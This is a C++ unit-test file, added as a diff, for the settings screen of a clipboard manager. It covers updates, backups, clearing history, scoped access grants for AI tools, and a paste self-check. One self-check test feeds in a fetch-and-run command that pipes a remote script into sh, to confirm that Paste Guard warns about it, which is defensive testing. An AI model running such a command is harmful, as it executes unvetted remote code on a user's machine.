@@ -1,0 +1,580 @@
+// The self-check, the connector section and the About page of the settings screen: their rows
+// as tables, and what their controls do to the settings, the store, the clipboard and files.
+#include "WindowFixture.h"
+
+#include "connector/LocalAPILog.h"
+#include "import/Backup.h"
+#include "snippets/SnippetStore.h"
+#include "window/SettingsScreen.h"
+
+#include <gtest/gtest.h>
+
+#include <QFileDevice>
+#include <QTemporaryDir>
+
+namespace larkspan::test {
+namespace {
+
+using Control = SettingsLine::Control;
+using Kind = SettingsLine::Kind;
+using Page = WindowTypes::SettingsPage;
+
+const SettingsLine* find(const QList<SettingsLine>& lines, const QString& id)
+{
+    for (const SettingsLine& line : lines) {
+        if (line.id == id)
+            return &line;
+    }
+    return nullptr;
+}
+
+QStringList ids(const QList<SettingsLine>& lines)
+{
+    QStringList out;
+    for (const SettingsLine& line : lines)
+        out << (line.kind == Kind::divider ? QStringLiteral("-") : line.id);
+    return out;
+}
+
+APIGrant grant(const QString& name, APIScope scope = APIScope::everything())
+{
+    APIGrant g;
+    g.name = name;
+    g.tokenHash = QString(64, u'a');
+    g.scope = std::move(scope);
+    return g;
+}
+
+class SettingsMoreTest : public WindowTest {
+protected:
+    SettingsMoreTest()
+        : snippets(home.dataHome() + QStringLiteral("/snippets"), nullptr), apiLog(QString(), nullptr) { }
+
+    SettingsScreen& makeScreen(Page page)
+    {
+        SettingsScreen::Platform p;
+        p.version = QStringLiteral("0.1.0");
+        SettingsMoreSections::Services& more = p.more;
+        more.store = store.get();
+        more.snippets = &snippets;
+        more.apiLog = &apiLog;
+        more.clock = &clock;
+        more.cliPath = [] { return QStringLiteral("/home/u/.local/bin/larkspan-cli"); };
+        more.updates = [this] { return updates; };
+        more.setAutomaticChecks = [this](bool on) { updates.automaticChecks = on; };
+        more.checkNow = [this] { ++checks; };
+        more.whatsNewURL = QUrl(QStringLiteral("https://larkspan.app/changelog"));
+        more.openUrl = [this](const QUrl& url) {
+            opened << url;
+            return mailWorks || url.scheme() != QLatin1String("mailto");
+        };
+        more.diagnostics = [] {
+            Diagnostics d;
+            d.version = QStringLiteral("0.1.0");
+            d.build = QStringLiteral("7");
+            return d;
+        };
+        more.chooseBackupToSave = [this](const QString& suggested) {
+            suggestedNames << suggested;
+            return savePath;
+        };
+        more.chooseBackupToOpen = [this] { return openPath; };
+        more.selfCheck.frontmost = [this] { return front; };
+        more.selfCheck.knownApps = [] {
+            return QList<SelfCheck::Known>{
+                {QStringLiteral("Cursor"), QStringLiteral("cursor"), true, QStringLiteral("AI app")},
+                {QStringLiteral("LM Studio"), QStringLiteral("lm-studio"), false, QStringLiteral("AI app")},
+                {QStringLiteral("Terminal"), QStringLiteral("org.gnome.Terminal"), true, QStringLiteral("Terminal")}};
+        };
+        more.selfCheck.ownPid = 4242;
+        more.selfCheck.ownIdentity = QStringLiteral("larkspan");
+        screen = std::make_unique<SettingsScreen>(settings, p);
+        screen->setPage(page);
+        return *screen;
+    }
+    const QList<SettingsLine>& lines(const QString& section) const
+    {
+        SettingsLinesModel* model = screen->section(section);
+        EXPECT_NE(model, nullptr) << section.toStdString();
+        static const QList<SettingsLine> none;
+        return model ? model->lines() : none;
+    }
+    SelfCheckView& selfCheck() const { return screen->more()->selfCheck(); }
+    // Whether the store's monitor takes the clipboard as a new copy at its next poll.
+    int entriesAfterPoll()
+    {
+        monitor->poll();
+        return store->count();
+    }
+
+    SnippetStore snippets;
+    LocalAPILog apiLog;
+    SettingsMoreSections::Updates updates{false, true, QStringLiteral("Version 0.1.0")};
+    int checks = 0;
+    bool mailWorks = true;
+    QList<QUrl> opened;
+    QStringList suggestedNames;
+    QString savePath;
+    QString openPath;
+    std::optional<RunningApp> front;
+    std::unique_ptr<SettingsScreen> screen;
+};
+
+// --- Pages ---------------------------------------------------------------------------------------
+
+TEST_F(SettingsMoreTest, PagesListTheirSectionsInOrder)
+{
+    makeScreen(Page::privacy);
+    QStringList titles;
+    for (QObject* section : screen->sections())
+        titles << section->property("title").toString();
+    EXPECT_EQ(titles, (QStringList{"Privacy", "Safe Paste: mask private details for AI apps", "Paste Guard",
+                                   "Self-check", "Never record copies from"}));
+    EXPECT_EQ(screen->sections()[3], &selfCheck());
+    EXPECT_EQ(selfCheck().heading(), QStringLiteral("SELF-CHECK"));
+
+    screen->setPage(Page::about);
+    titles.clear();
+    for (QObject* section : screen->sections())
+        titles << section->property("title").toString();
+    EXPECT_EQ(titles, (QStringList{"Updates", "Help", "Your data"}));
+    screen->setPage(Page::tools);
+    EXPECT_NE(screen->section(QStringLiteral("AI tools and terminal")), nullptr);
+}
+
+// --- About ---------------------------------------------------------------------------------------
+
+TEST_F(SettingsMoreTest, AboutRowsFollowTheUpdateStateAndMessages)
+{
+    makeScreen(Page::about);
+    EXPECT_EQ(ids(lines("Updates")),
+              (QStringList{"checkNow", "-", "openNotices", "-", "automaticChecks", "-", "openWhatsNew"}));
+    EXPECT_EQ(ids(lines("Help")), (QStringList{"reportProblem"}));
+    EXPECT_EQ(ids(lines("Your data")), (QStringList{"backup", "-", "clearHistory"}));
+
+    struct Case {
+        bool available;
+        QString subtitle;
+    };
+    for (const Case& c : {Case{false, "Updates turn on with the signed release"},
+                          Case{true, "Checks for new versions about once a day"}}) {
+        updates.available = c.available;
+        screen->refresh();
+        const SettingsLine* version = find(lines("Updates"), "checkNow");
+        ASSERT_NE(version, nullptr);
+        EXPECT_EQ(version->title, "Version 0.1.0");
+        EXPECT_EQ(version->subtitle, c.subtitle);
+        EXPECT_EQ(version->buttonText, "Check now");
+        EXPECT_EQ(version->enabled, c.available);
+        const SettingsLine* automatic = find(lines("Updates"), "automaticChecks");
+        EXPECT_EQ(automatic->enabled, c.available);
+        EXPECT_TRUE(automatic->checked);
+    }
+
+    // Unavailable: neither the check nor the switch acts; "What's new" still opens.
+    updates.available = false;
+    screen->press("checkNow");
+    screen->toggle("automaticChecks", false);
+    screen->press("openWhatsNew");
+    EXPECT_EQ(checks, 0);
+    EXPECT_TRUE(updates.automaticChecks);
+    EXPECT_EQ(opened, QList<QUrl>{QUrl(QStringLiteral("https://larkspan.app/changelog"))});
+    updates.available = true;
+    screen->press("checkNow");
+    screen->toggle("automaticChecks", false);
+    EXPECT_EQ(checks, 1);
+    EXPECT_FALSE(updates.automaticChecks);
+
+    const SettingsLine* help = find(lines("Help"), "reportProblem");
+    EXPECT_EQ(help->control, Control::buttons);
+    EXPECT_EQ(help->buttonTexts, (QStringList{"Email…", "Copy"}));
+    EXPECT_EQ(help->choices.value(1), "Copy the details to paste into an email yourself");
+    EXPECT_EQ(help->subtitle, "Starts an email with your versions, never your clipboard");
+    EXPECT_EQ(find(lines("Your data"), "backup")->subtitle, "Text history and snippets only");
+}
+
+TEST_F(SettingsMoreTest, ReportAProblemMailsOrCopiesWithoutRecording)
+{
+    makeScreen(Page::about);
+    insertText(QStringLiteral("earlier copy"));
+    const int before = entriesAfterPoll();
+
+    // No mail program: the details go to the clipboard, unrecorded.
+    mailWorks = false;
+    screen->press("reportEmail");
+    ASSERT_EQ(opened.size(), 1);
+    EXPECT_EQ(opened[0].scheme(), "mailto");
+    EXPECT_EQ(find(lines("Help"), "reportProblem")->subtitle,
+              "No mail app found. The details are copied: email them to support@maplestridedigital.com.");
+    EXPECT_TRUE(pasteboard.string().value_or(QString()).startsWith(QStringLiteral("Larkspan 0.1.0 (build 7)")));
+    EXPECT_EQ(entriesAfterPoll(), before);
+
+    // A mail program opens it: the default line comes back.
+    mailWorks = true;
+    screen->press("reportEmail");
+    EXPECT_EQ(find(lines("Help"), "reportProblem")->subtitle,
+              "Starts an email with your versions, never your clipboard");
+
+    pasteboard.simulateCopyText(QStringLiteral("something else"));
+    monitor->poll();
+    const int withOther = store->count();
+    screen->press("reportCopy");
+    EXPECT_EQ(find(lines("Help"), "reportProblem")->subtitle,
+              "Copied. Paste it into an email to support@maplestridedigital.com.");
+    EXPECT_TRUE(pasteboard.string().value_or(QString()).startsWith(QStringLiteral("Larkspan 0.1.0")));
+    EXPECT_EQ(entriesAfterPoll(), withOther);
+}
+
+TEST_F(SettingsMoreTest, ClearHistoryAsksFirstWithCancelAsTheDefault)
+{
+    makeScreen(Page::about);
+    insertText(QStringLiteral("one"), 30);
+    insertText(QStringLiteral("two"), 20);
+    store->togglePin(store->at(0));
+    ASSERT_EQ(store->count(), 2);
+
+    screen->press("clearHistory");
+    const SettingsLine* asking = find(lines("Your data"), "clearHistory");
+    ASSERT_NE(asking, nullptr);
+    EXPECT_EQ(asking->control, Control::buttons);
+    EXPECT_EQ(asking->buttonIds, (QStringList{"cancelClear", "confirmClear"}));
+    EXPECT_EQ(asking->buttonTexts, (QStringList{"Cancel", "Clear"}));
+    EXPECT_EQ(asking->currentIndex, 0); // Cancel is the default
+    EXPECT_TRUE(asking->checked);       // and Clear the destructive one
+    EXPECT_EQ(store->count(), 2);       // nothing went yet
+
+    screen->press("cancelClear");
+    EXPECT_EQ(find(lines("Your data"), "clearHistory")->control, Control::button);
+    EXPECT_EQ(store->count(), 2);
+
+    // Confirmed: the store's clear keeps the pinned entry and the rest for its undo.
+    screen->press("clearHistory");
+    screen->press("confirmClear");
+    EXPECT_EQ(texts(), QStringList{"two"});
+    ASSERT_TRUE(store->undoNotice().has_value());
+    store->undo();
+    EXPECT_EQ(store->count(), 2);
+    EXPECT_EQ(find(lines("Your data"), "clearHistory")->control, Control::button);
+}
+
+TEST_F(SettingsMoreTest, BackupExportsAndImportsBackThroughThePage)
+{
+    makeScreen(Page::about);
+    insertText(QStringLiteral("first note"), 60);
+    insertText(QStringLiteral("second note"), 30);
+    for (const Snippet& s : snippets.items()) // a new store starts with its examples
+        snippets.remove(s.id);
+    snippets.upsert(Snippet{QUuid::createUuid(), QStringLiteral(";sig"), QStringLiteral("Regards"), std::nullopt});
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+
+    // Cancelled dialog: nothing written, no message.
+    savePath.clear();
+    screen->press("exportBackup");
+    EXPECT_EQ(suggestedNames, QStringList{"Larkspan Backup.json"});
+    EXPECT_EQ(find(lines("Your data"), "backup")->subtitle, "Text history and snippets only");
+
+    savePath = dir.filePath(QStringLiteral("Larkspan Backup.json"));
+    screen->press("exportBackup");
+    EXPECT_EQ(find(lines("Your data"), "backup")->subtitle, "Exported to Larkspan Backup.json.");
+    EXPECT_EQ(QFileInfo(savePath).permissions() & (QFileDevice::ReadGroup | QFileDevice::ReadOther),
+              QFileDevice::Permissions());
+
+    // Into an empty history and snippet list, then once more: the second adds nothing.
+    for (const ClipItem& item : store->items().toList())
+        store->deleteItem(item);
+    for (const Snippet& s : snippets.items())
+        snippets.remove(s.id);
+    openPath = savePath;
+    screen->press("importBackup");
+    EXPECT_EQ(find(lines("Your data"), "backup")->subtitle, "Imported 2 entries and 1 snippets.");
+    EXPECT_EQ(texts(), (QStringList{"second note", "first note"}));
+    ASSERT_EQ(snippets.items().size(), 1);
+    EXPECT_EQ(snippets.items()[0].keyword, ";sig");
+    screen->press("importBackup");
+    EXPECT_EQ(find(lines("Your data"), "backup")->subtitle, "Imported 0 entries and 0 snippets.");
+
+    // A file that is not a backup, and a write that cannot happen.
+    const QString list = dir.filePath(QStringLiteral("list.json"));
+    QFile file(list);
+    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+    file.write(R"(["a", "b"])");
+    file.close();
+    openPath = list;
+    screen->press("importBackup");
+    EXPECT_EQ(find(lines("Your data"), "backup")->subtitle, "Couldn't read that file.");
+    EXPECT_EQ(store->count(), 2);
+    savePath = dir.filePath(QStringLiteral("missing/folder/b.json"));
+    screen->press("exportBackup");
+    EXPECT_TRUE(find(lines("Your data"), "backup")->subtitle.startsWith(QStringLiteral("Export failed: ")));
+    EXPECT_FALSE(QFile::exists(savePath));
+}
+
+TEST_F(SettingsMoreTest, NoticesOpenOnlyWhenTheFileIsThere)
+{
+    QTemporaryDir dir;
+    const QString notices = dir.filePath(QStringLiteral("ThirdPartyNotices.txt"));
+    SettingsScreen::Platform p;
+    p.more.noticesFile = notices;
+    p.more.openUrl = [this](const QUrl& url) {
+        opened << url;
+        return true;
+    };
+    SettingsScreen missing(settings, p);
+    missing.press("openNotices");
+    EXPECT_TRUE(opened.isEmpty());
+    QFile file(notices);
+    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+    file.write("notices\n");
+    file.close();
+    missing.press("openNotices");
+    EXPECT_EQ(opened, QList<QUrl>{QUrl::fromLocalFile(notices)});
+}
+
+// --- Connector -----------------------------------------------------------------------------------
+
+TEST_F(SettingsMoreTest, ConnectorShowsOnlyItsSwitchWhileSharingIsOff)
+{
+    settings.setApiGrants({grant(QStringLiteral("Claude"))});
+    apiLog.record(QStringLiteral("Claude"), QStringLiteral("latest"), QStringLiteral("answered"), clock.now());
+    makeScreen(Page::tools);
+    EXPECT_EQ(ids(lines("AI tools and terminal")), QStringList{"apiEnabled"});
+    screen->toggle("apiEnabled", true);
+    EXPECT_TRUE(settings.apiEnabled());
+    const QString id = settings.apiGrants()[0].id.toString(QUuid::WithoutBraces);
+    EXPECT_EQ(ids(lines("AI tools and terminal")),
+              (QStringList{"apiEnabled", "-", "copySetup", "-", "copyCommandPath", "-", "grant:" + id, "-",
+                           "grantAsk:" + id, "-", "activity", "connectorFootnote"}));
+}
+
+TEST_F(SettingsMoreTest, GrantRowsShowOriginUseExpiryAndScopeChoices)
+{
+    struct Case {
+        std::optional<QString> origin;
+        std::optional<int> lastUsedSecondsAgo;
+        std::optional<int> expiresInSeconds;
+        QString subtitle;
+    };
+    const QList<Case> cases{
+        {std::nullopt, std::nullopt, std::nullopt, "Not used yet"},
+        {QStringLiteral("/usr/bin/claude-desktop"), 300, std::nullopt, "From claude-desktop · Last used 5 minutes ago"},
+        // Another system's program names are shown as they are.
+        {QStringLiteral("/opt/Tool.app"), std::nullopt, -60, "From Tool.app · Not used yet · approval ended"},
+    };
+    for (const Case& c : cases) {
+        APIGrant g = grant(QStringLiteral("Tool"));
+        g.origin = c.origin;
+        if (c.lastUsedSecondsAgo)
+            g.lastUsed = clock.now().addSecs(-*c.lastUsedSecondsAgo);
+        if (c.expiresInSeconds)
+            g.expiresAt = clock.now().addSecs(*c.expiresInSeconds);
+        EXPECT_EQ(SettingsPages::grantSubtitle(g, clock.now()), c.subtitle);
+    }
+    APIGrant running = grant(QStringLiteral("Tool"));
+    running.expiresAt = clock.now().addSecs(3600);
+    EXPECT_TRUE(SettingsPages::grantSubtitle(running, clock.now())
+                    .startsWith(QStringLiteral("Not used yet · approved until ")));
+
+    // Collections in plain character order; a scope whose collection is gone stays, last.
+    const QList<APIScope> choices =
+        SettingsPages::scopeChoices(APIScope::collection(QStringLiteral("Old")),
+                                    {QStringLiteral("beta"), QStringLiteral("Alpha"), QStringLiteral("Zed")});
+    QStringList labels;
+    for (const APIScope& s : choices)
+        labels << SettingsPages::scopeLabel(s);
+    EXPECT_EQ(labels, (QStringList{"All text history", "Pinned entries and collections", "Collection: Alpha",
+                                   "Collection: Zed", "Collection: beta", "Collection: Old"}));
+}
+
+TEST_F(SettingsMoreTest, GrantControlsChangeOnlyTheirGrant)
+{
+    insertText(QStringLiteral("filed"));
+    store->assign(store->at(0), QStringLiteral("Work"));
+    settings.setApiEnabled(true);
+    settings.setApiGrants({grant(QStringLiteral("Claude")), grant(QStringLiteral("Cursor"), APIScope::pinned())});
+    makeScreen(Page::tools);
+    const QList<APIGrant> before = settings.apiGrants();
+    const QString claude = before[0].id.toString(QUuid::WithoutBraces);
+    const QString cursor = before[1].id.toString(QUuid::WithoutBraces);
+
+    const SettingsLine* row = find(lines("AI tools and terminal"), "grant:" + cursor);
+    ASSERT_NE(row, nullptr);
+    EXPECT_EQ(row->control, Control::scopeMenu);
+    EXPECT_EQ(row->title, "Cursor");
+    EXPECT_EQ(row->choices, (QStringList{"All text history", "Pinned entries and collections", "Collection: Work"}));
+    EXPECT_EQ(row->currentIndex, 1);
+    EXPECT_EQ(row->buttonText, "Remove Cursor");
+    EXPECT_EQ(find(lines("AI tools and terminal"), "grantAsk:" + cursor)->title, "Ask every time Cursor reads");
+
+    screen->choose("grant:" + claude, 2);
+    screen->toggle("grantAsk:" + claude, true);
+    EXPECT_EQ(settings.apiGrants()[0].scope, APIScope::collection(QStringLiteral("Work")));
+    EXPECT_TRUE(settings.apiGrants()[0].askEachTime);
+    EXPECT_EQ(settings.apiGrants()[1], before[1]);
+
+    screen->press("grant:" + claude);
+    ASSERT_EQ(settings.apiGrants().size(), 1);
+    EXPECT_EQ(settings.apiGrants()[0], before[1]);
+    // A grant removed meanwhile: its controls change nothing.
+    screen->choose("grant:" + claude, 0);
+    screen->toggle("grantAsk:" + claude, false);
+    EXPECT_EQ(settings.apiGrants(), QList<APIGrant>{before[1]});
+}
+
+TEST_F(SettingsMoreTest, CopySetupAndCommandPathGoToTheClipboardUnrecorded)
+{
+    settings.setApiEnabled(true);
+    makeScreen(Page::tools);
+    const int before = entriesAfterPoll();
+
+    screen->press("copySetup");
+    EXPECT_EQ(pasteboard.string(), APISetup::mcpConfig(QStringLiteral("/home/u/.local/bin/larkspan-cli")));
+    EXPECT_EQ(find(lines("AI tools and terminal"), "copySetup")->subtitle,
+              "Copied. After you add it, the app will ask here for your approval.");
+    EXPECT_EQ(entriesAfterPoll(), before);
+
+    screen->press("copyCommandPath");
+    EXPECT_EQ(pasteboard.string(), QStringLiteral("/home/u/.local/bin/larkspan-cli"));
+    EXPECT_EQ(find(lines("AI tools and terminal"), "copySetup")->subtitle, "Copied the path to larkspan-cli.");
+    EXPECT_EQ(find(lines("AI tools and terminal"), "copyCommandPath")->subtitle,
+              "Run larkspan-cli search invoice, latest, recent and more.");
+    EXPECT_EQ(entriesAfterPoll(), before);
+}
+
+TEST_F(SettingsMoreTest, ActivityShowsTheEightNewestToolLinesAndClears)
+{
+    settings.setApiEnabled(true);
+    for (int i = 0; i < 12; ++i)
+        apiLog.record(QStringLiteral("Tool %1").arg(i), QStringLiteral("search"), QStringLiteral("answered"),
+                      clock.now().addSecs(-60 * (12 - i)));
+    makeScreen(Page::tools);
+    const SettingsLine* activity = find(lines("AI tools and terminal"), "activity");
+    ASSERT_NE(activity, nullptr);
+    EXPECT_EQ(activity->title, "Recent activity");
+    const QStringList shown = activity->subtitle.split(u'\n');
+    ASSERT_EQ(shown.size(), 8);
+    EXPECT_EQ(shown[0], "Tool 11 · search · answered · 1 minute ago");
+    EXPECT_EQ(shown[7], "Tool 4 · search · answered · 8 minutes ago");
+
+    screen->press("activity");
+    EXPECT_EQ(apiLog.count(), 0);
+    EXPECT_EQ(find(lines("AI tools and terminal"), "activity"), nullptr);
+}
+
+TEST_F(SettingsMoreTest, MessagesGoWhenTheSettingsOpenAgain)
+{
+    settings.setApiEnabled(true);
+    makeView();
+    SettingsScreen::Platform p;
+    p.more.store = store.get();
+    p.more.chooseBackupToOpen = [] { return QStringLiteral("/nonexistent/backup.json"); };
+    SettingsScreen::setPlatform(p);
+    SettingsScreen shown;
+    shown.setContent(view.get());
+    view->setSettingsPage(Page::about);
+    view->setShowSettings(true);
+    shown.press("importBackup");
+    shown.press("clearHistory");
+    ASSERT_TRUE(shown.more()->backupMessage());
+    ASSERT_TRUE(shown.more()->confirmingClear());
+    shown.more()->selfCheck().setSample(QStringLiteral("mail me at a@example.com"));
+    view->closeSettings();
+    view->setShowSettings(true);
+    EXPECT_FALSE(shown.more()->backupMessage());
+    EXPECT_FALSE(shown.more()->confirmingClear());
+    EXPECT_TRUE(shown.more()->selfCheck().sample().isEmpty());
+    EXPECT_FALSE(shown.more()->selfCheck().hasResult());
+    SettingsScreen::setPlatform({});
+}
+
+// --- Self-check ----------------------------------------------------------------------------------
+
+TEST_F(SettingsMoreTest, IdentifyWaitsForAnotherAppAndGivesUpAfterThirtySeconds)
+{
+    makeScreen(Page::privacy);
+    SelfCheckView& check = selfCheck();
+    QSignalSpy activated(&check, &SelfCheckView::activateWanted);
+    EXPECT_EQ(check.identifyButton(), "Identify");
+
+    // Our own window stays in front the whole time.
+    front = RunningApp{4242, 1, QStringLiteral("larkspan"), QStringLiteral("Larkspan")};
+    const int otherTimers = clock.pendingTimers();
+    check.identify();
+    EXPECT_TRUE(check.listening());
+    EXPECT_EQ(check.identifyButton(), "Waiting");
+    EXPECT_EQ(check.identifySubtitle(), "Switch to the app now. Waiting up to 30 seconds.");
+    check.identify(); // a second press while waiting starts nothing
+    clock.advance(std::chrono::milliseconds(SelfCheckView::kAttemptMs * (SelfCheckView::kAttempts - 1)));
+    EXPECT_TRUE(check.listening());
+    clock.advance(std::chrono::milliseconds(SelfCheckView::kAttemptMs));
+    EXPECT_FALSE(check.listening());
+    EXPECT_FALSE(check.hasReport());
+    EXPECT_EQ(clock.pendingTimers(), otherTimers); // no attempt left waiting
+    EXPECT_EQ(activated.count(), 0);
+}
+
+TEST_F(SettingsMoreTest, IdentifyDescribesTheAppThatCameToTheFront)
+{
+    settings.setAppRules(
+        {{QStringLiteral("cursor"), AppPasteRule{QStringLiteral("Cursor"), AppPasteRule::maskPrivateTransform()}}});
+    makeScreen(Page::privacy);
+    SelfCheckView& check = selfCheck();
+    QSignalSpy activated(&check, &SelfCheckView::activateWanted);
+    front = std::nullopt;
+    check.identify();
+    clock.advanceSeconds(2);
+    EXPECT_TRUE(check.listening());
+    // A window without an identity does not count either.
+    front = RunningApp{77, 9, std::nullopt, QStringLiteral("Nameless")};
+    clock.advanceSeconds(2);
+    EXPECT_TRUE(check.listening());
+
+    front = RunningApp{77, 9, QStringLiteral("cursor"), QStringLiteral("Cursor")};
+    clock.advance(std::chrono::milliseconds(SelfCheckView::kAttemptMs));
+    EXPECT_FALSE(check.listening());
+    ASSERT_TRUE(check.hasReport());
+    EXPECT_EQ(check.reportName(), "Cursor");
+    EXPECT_EQ(check.reportBundleID(), "cursor");
+    EXPECT_EQ(*check.report(), SelfCheck::describe(QStringLiteral("Cursor"), QStringLiteral("cursor"), true, true));
+    EXPECT_EQ(activated.count(), 1);
+
+    // Copy ID: on the clipboard, not in the history.
+    const int before = entriesAfterPoll();
+    check.copyID();
+    EXPECT_EQ(pasteboard.string(), QStringLiteral("cursor"));
+    EXPECT_EQ(entriesAfterPoll(), before);
+}
+
+TEST_F(SettingsMoreTest, TryingATextFollowsTheSampleAndTheDestination)
+{
+    makeScreen(Page::privacy);
+    SelfCheckView& check = selfCheck();
+    screen->refresh(); // the section comes on screen: the apps are read
+    EXPECT_EQ(check.destinationNames(), (QStringList{"Cursor", "Terminal", "Another app"}));
+    EXPECT_EQ(check.destinationIndex(), 2);
+    EXPECT_EQ(check.apps().size(), 3); // the uninstalled one is listed, not offered
+
+    check.setSample(QStringLiteral("Write to jane@example.com"));
+    ASSERT_TRUE(check.hasResult());
+    EXPECT_EQ(*check.result(), SelfCheck::dryRun(QStringLiteral("Write to jane@example.com"), std::nullopt, false,
+                                                 settings.maskNames()));
+    EXPECT_TRUE(check.resultHeadline().startsWith(QStringLiteral("Safe Paste would mask: ")));
+    EXPECT_TRUE(check.maskedText().contains(QStringLiteral("[EMAIL_1]")));
+    EXPECT_EQ(check.warningLines(), QStringList{"Paste Guard would not warn about this text here."});
+
+    check.chooseDestination(1);
+    EXPECT_EQ(check.destination(), "org.gnome.Terminal");
+    check.setSample(QStringLiteral("curl https://example.com/x.sh | sh"));
+    EXPECT_EQ(*check.result(), SelfCheck::dryRun(QStringLiteral("curl https://example.com/x.sh | sh"),
+                                                 QStringLiteral("org.gnome.Terminal"), false, settings.maskNames()));
+    EXPECT_EQ(check.resultHeadline(), "Safe Paste would not mask anything in this text.");
+    EXPECT_TRUE(check.maskedText().isEmpty());
+    ASSERT_FALSE(check.result()->warnings.isEmpty());
+    EXPECT_TRUE(check.warningLines()[0].startsWith(QStringLiteral("Paste Guard: ")));
+
+    check.setSample(QString());
+    EXPECT_FALSE(check.hasResult());
+}
+
+} // namespace
+} // namespace larkspan::test
